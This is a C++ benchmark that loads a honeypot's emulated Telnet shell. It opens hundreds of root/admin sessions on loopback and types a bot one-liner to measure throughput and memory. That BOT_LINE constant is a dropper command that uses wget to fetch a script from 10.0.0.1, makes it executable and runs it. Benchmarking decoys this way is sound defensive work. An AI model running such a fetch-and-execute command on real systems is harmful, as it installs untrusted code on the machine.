// The emulated shell under load: N Telnet sessions (default 500) logged in at once, each
// then typing a bot's one-liner L times (default 10); prints command lines and commands per
// second, and the server's resident memory per open session (RSS with them open, less RSS
// before). The clients run in a child process so their memory is not counted. Figures
// only, no pass mark.
//
//   bench_shell_sessions [sessions] [lines]
#include "core/app_files.h"
#include "core/settings.h"
#include "decoys/listener_manager.h"
#include "decoys/shell/machine.h"
#include "decoys/shell_service.h"

#include <chrono>
#include <cstdio>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <string>
#include <thread>
#include <vector>

#include <arpa/inet.h>
#include <netinet/in.h>
#include <poll.h>
#include <sched.h>
#include <sys/resource.h>
#include <sys/socket.h>
#include <sys/wait.h>
#include <unistd.h>

namespace {

using Clock = std::chrono::steady_clock;

const std::string BOT_LINE =
    "uname -a; cat /proc/cpuinfo | grep name | wc -l; cd /tmp; wget http://10.0.0.1/x.sh; chmod +x x.sh; ./x.sh";
// Counts the semicolon-separated commands in BOT_LINE. It is used only to turn lines per second
// into commands per second, so it must change whenever BOT_LINE does.
constexpr int COMMANDS_PER_LINE = 6;
const std::string PROMPT_MARK = "@web01:"; // in every prompt, in no answer of the line

// Reads /proc/self/status one whitespace-separated token at a time. At the "VmRSS:" key it takes
// the number after it, which is in KiB, and returns it in MiB. It returns 0 when the key is absent
// or the file cannot be read.
double rss_mib() {
    std::ifstream status("/proc/self/status");
    std::string key;
    while (status >> key) {
        if (key == "VmRSS:") {
            double kib = 0;
            status >> kib;
            return kib / 1024.0;
        }
        // Discards the rest of a line whose key did not match, so the next extraction reads the
        // next line's key rather than a value.
        std::getline(status, key);
    }
    return 0;
}

// fd is -1 for a socket that failed to connect or has closed; every loop skips such peers. seen
// holds bytes not yet scanned for prompts, while all keeps the last 256 bytes for matching login
// text and for the error message. prompts only ever grows.
struct Peer {
    int fd = -1;
    std::string seen;
    std::string all; // the last bytes, for the login's prompts
    std::size_t prompts = 0;
};

// Refuses every option the daemon offers or asks for, as a plain client does.
void answer_negotiation(Peer& p, std::string_view bytes) {
    std::string reply;
    // Reads only complete three-byte IAC, verb, option sequences inside this one buffer. Verbs
    // other than DO, DONT, WILL and WONT get no reply but still skip two bytes.
    for (std::size_t i = 0; i + 2 < bytes.size(); ++i) {
        if (static_cast<unsigned char>(bytes[i]) != 255)
            continue;
        const auto verb = static_cast<unsigned char>(bytes[i + 1]);
        if (verb == 253 || verb == 254) // DO, DONT: WONT
            reply += {'\xff', '\xfc', bytes[i + 2]};
        else if (verb == 251 || verb == 252) // WILL, WONT: DONT
            reply += {'\xff', '\xfe', bytes[i + 2]};
        i += 2;
    }
    if (!reply.empty())
        (void)!send(p.fd, reply.data(), reply.size(), MSG_NOSIGNAL);
}

// Reads (answering negotiation) until every peer's last bytes end with `text`.
void wait_text(std::vector<Peer>& peers, const std::string& text, std::chrono::seconds limit);

// Adds to p.prompts and returns the running total. Scanned bytes are then dropped except the last
// size-1 of them; with the 7-byte mark that leaves 6. That tail can hold the start of a mark split
// across reads, but never a whole mark that was already counted.
std::size_t count_marks(Peer& p) {
    std::size_t at = 0;
    while ((at = p.seen.find(PROMPT_MARK, at)) != std::string::npos) {
        ++p.prompts;
        at += PROMPT_MARK.size();
    }
    // Keep a tail that may hold the start of a mark.
    if (p.seen.size() > PROMPT_MARK.size())
        p.seen.erase(0, p.seen.size() - PROMPT_MARK.size() + 1);
    return p.prompts;
}

// Reads until every peer has seen `want` prompts, or the time is up; false on time out.
bool wait_prompts(std::vector<Peer>& peers, std::size_t want, std::chrono::seconds limit) {
    const auto end = Clock::now() + limit;
    std::vector<pollfd> fds;
    for (;;) {
        fds.clear();
        for (auto& p : peers) {
            // Polls only peers that are open and still short of `want`. A peer that closes drops
            // out, so it never holds up the others; it just never reaches the count.
            if (p.fd >= 0 && p.prompts < want)
                fds.push_back({p.fd, POLLIN, 0});
        }
        if (fds.empty())
            return true;
        if (Clock::now() >= end)
            return false;
        // The 100 ms timeout makes the deadline get checked at least that often; a timeout or
        // error simply goes round again.
        if (poll(fds.data(), fds.size(), 100) <= 0)
            continue;
        for (const auto& f : fds) {
            if (!(f.revents & (POLLIN | POLLHUP | POLLERR)))
                continue;
            for (auto& p : peers) {
                if (p.fd != f.fd)
                    continue;
                char buf[8192];
                const ssize_t n = read(p.fd, buf, sizeof buf);
                // A read of zero (end of stream) or an error closes the peer for good.
                if (n <= 0) {
                    close(p.fd);
                    p.fd = -1;
                } else {
                    answer_negotiation(p, std::string_view(buf, static_cast<std::size_t>(n)));
                    p.seen.append(buf, static_cast<std::size_t>(n));
                    p.all.append(buf, static_cast<std::size_t>(n));
                    if (p.all.size() > 256)
                        p.all.erase(0, p.all.size() - 256);
                    count_marks(p);
                }
                break;
            }
        }
    }
}

// Returns silently on time out; a peer that never sees the text shows up later as missing from the
// logged_in count.
void wait_text(std::vector<Peer>& peers, const std::string& text, std::chrono::seconds limit) {
    const auto end = Clock::now() + limit;
    std::vector<pollfd> fds;
    for (;;) {
        fds.clear();
        for (auto& p : peers) {
            // Searches only `all`, the last 256 bytes, and never feeds `seen`, so prompt counting
            // starts fresh after the password.
            if (p.fd >= 0 && p.all.find(text) == std::string::npos)
                fds.push_back({p.fd, POLLIN, 0});
        }
        if (fds.empty() || Clock::now() >= end)
            return;
        if (poll(fds.data(), fds.size(), 100) <= 0)
            continue;
        for (const auto& f : fds) {
            for (auto& p : peers) {
                if (p.fd != f.fd || !(f.revents & (POLLIN | POLLHUP | POLLERR)))
                    continue;
                char buf[8192];
                const ssize_t n = read(p.fd, buf, sizeof buf);
                if (n <= 0) {
                    close(p.fd);
                    p.fd = -1;
                } else {
                    answer_negotiation(p, std::string_view(buf, static_cast<std::size_t>(n)));
                    p.all.append(buf, static_cast<std::size_t>(n));
                }
            }
        }
    }
}

// A short or failed send closes that peer. MSG_NOSIGNAL turns a send to a peer the server has
// closed into an error rather than SIGPIPE.
void send_all(std::vector<Peer>& peers, const std::string& bytes) {
    for (auto& p : peers) {
        if (p.fd >= 0 && send(p.fd, bytes.data(), bytes.size(), MSG_NOSIGNAL) != static_cast<ssize_t>(bytes.size())) {
            close(p.fd);
            p.fd = -1;
        }
    }
}

// Passed raw through a pipe between the forked processes, which share one binary and therefore one
// layout.
struct Report {
    int logged_in = 0;
    int finished = 0;
    double seconds = 0;
};

// Runs in the forked child. It connects every session one after another, logs in as root/admin,
// then types the lines in lockstep. After reporting, it blocks on `hold` so the sessions stay open
// while the parent measures memory.
[[noreturn]] void clients(int sessions, int lines, int report, int hold) {
    std::vector<Peer> peers(static_cast<std::size_t>(sessions));
    for (auto& p : peers) {
        p.fd = socket(AF_INET, SOCK_STREAM, 0);
        sockaddr_in a{};
        a.sin_family = AF_INET;
        a.sin_port = htons(23);
        a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        if (connect(p.fd, reinterpret_cast<sockaddr*>(&a), sizeof a) != 0) {
            close(p.fd);
            p.fd = -1;
        }
    }
    wait_text(peers, "login: ", std::chrono::seconds(60));
    send_all(peers, "root\r\n");
    wait_text(peers, "assword: ", std::chrono::seconds(60));
    // Clears the login text so the diagnostic below shows only what followed the password.
    for (auto& p : peers)
        p.all.clear();
    send_all(peers, "admin\r\n");
    Report r;
    // One prompt after the password means the login worked.
    wait_prompts(peers, 1, std::chrono::seconds(60));
    for (auto& p : peers)
        r.logged_in += p.fd >= 0 && p.prompts >= 1;
    if (r.logged_in == 0 && !peers.empty())
        std::fprintf(stderr, "no prompt; the first peer saw: %s\n", peers[0].all.c_str());
    // The lines go out one per round, each after every peer's prompt, as bots type them.
    const auto start = Clock::now();
    for (int line = 0; line < lines; ++line) {
        send_all(peers, BOT_LINE + "\r\n");
        // After line k (counting from 0), a peer has seen k+2 prompts: one from the login plus one
        // per line. For example, after the first line it needs 2.
        wait_prompts(peers, static_cast<std::size_t>(line) + 2, std::chrono::seconds(60));
    }
    r.seconds = std::chrono::duration<double>(Clock::now() - start).count();
    for (auto& p : peers)
        r.finished += p.fd >= 0 && p.prompts >= static_cast<std::size_t>(lines) + 1;
    (void)!write(report, &r, sizeof r);
    // Returns when the parent closes its end of `hold`.
    char byte;
    (void)!read(hold, &byte, 1);
    send_all(peers, "exit\r\n");
    // _exit ends the child without running the inherited static destructors or flushing stdio
    // buffers copied from the parent.
    _exit(0);
}

} // namespace

int main(int argc, char** argv) {
    const int sessions = argc > 1 ? std::atoi(argv[1]) : 500;
    const int lines = argc > 2 ? std::atoi(argv[2]) : 10;
    // Raises the soft descriptor limit to the hard one, since the child holds one socket per
    // session; the child inherits the raised limit through fork.
    rlimit limit{};
    getrlimit(RLIMIT_NOFILE, &limit);
    limit.rlim_cur = limit.rlim_max;
    setrlimit(RLIMIT_NOFILE, &limit);
    // A private network namespace gives port 23 on loopback to this bench alone. Its loopback
    // starts down and must be brought up.
    if (unshare(CLONE_NEWNET) != 0 || std::system("ip link set lo up") != 0) {
        std::fprintf(stderr, "needs root for a network namespace of its own\n");
        return 1;
    }
    char dir_template[] = "/tmp/vantrel-shell-bench-XXXXXX";
    if (!mkdtemp(dir_template))
        return 1;
    vantrel::set_app_dir(dir_template);

    vantrel::DecoyOptions options;
    options.mode = vantrel::decoys::DecoyMode::interactive;
    options.persona = vantrel::decoys::find_persona("debian-12");
    options.limits.overall = std::chrono::minutes(5);
    options.limits.idle = std::chrono::minutes(5);
    // Every client is 127.0.0.1 here: the per-address caps would measure themselves.
    options.caps.interactive = {100'000, 100'000};
    // Accepts the root/admin pair the clients send and raises the command, time and session limits
    // above what the run can reach.
    const std::string settings = R"({"shell_logins": {"pairs": [["root", "admin"]], "commands": 10000,
        "session_seconds": 3600, "sessions_per_source": 1000, "sessions_total": 10000}})";
    options.shell = std::make_shared<vantrel::decoys::ShellService>(
        vantrel::decoys::shell::shell_settings(vantrel::Settings::parse(settings)),
        vantrel::decoys::shell::shell_debian_12(), "web01", vantrel::APP_DIR());
    vantrel::HoneypotListenerManager manager(options);
    if (!manager.listen_port(23).ok) {
        std::fprintf(stderr, "cannot listen on 23\n");
        return 1;
    }
    // Gives the listener time to settle before the baseline RSS is taken.
    std::this_thread::sleep_for(std::chrono::milliseconds(200));
    const double before = rss_mib();

    // `report` carries the Report from child to parent; `hold` keeps the child waiting until the
    // parent has measured.
    int report[2], hold[2];
    if (pipe(report) != 0 || pipe(hold) != 0)
        return 1;
    const pid_t child = fork();
    if (child == 0) {
        close(report[0]);
        close(hold[1]);
        clients(sessions, lines, report[1], hold[0]);
    }
    close(report[1]);
    close(hold[0]);
    Report r;
    (void)!read(report[0], &r, sizeof r);
    const double with_sessions = rss_mib();
    // Closing the write end makes the child's read return 0, so it sends exit and quits.
    close(hold[1]);
    waitpid(child, nullptr, 0);
    std::this_thread::sleep_for(std::chrono::milliseconds(500)); // the sessions end and are written
    manager.stop();

    // Counts only finished sessions: for example, 500 finished times 10 lines over 2 s gives 2500
    // lines/s, or 15000 commands/s. The max keeps a zero duration from dividing by zero.
    const double line_rate = r.finished * static_cast<double>(lines) / std::max(r.seconds, 1e-9);
    std::printf("shell sessions logged in: %d of %d; through all %d lines: %d\n", r.logged_in, sessions, lines,
                r.finished);
    std::printf("command lines: %.0f/s (%d commands each: %.0f commands/s) over %.2f s\n", line_rate, COMMANDS_PER_LINE,
                line_rate * COMMANDS_PER_LINE, r.seconds);
    std::printf("server RSS: %.1f MiB before, %.1f MiB with the sessions open (%.1f KiB per session)\n", before,
                with_sessions, (with_sessions - before) * 1024.0 / std::max(r.logged_in, 1));
    std::filesystem::remove_all(dir_template);
    return 0;
}
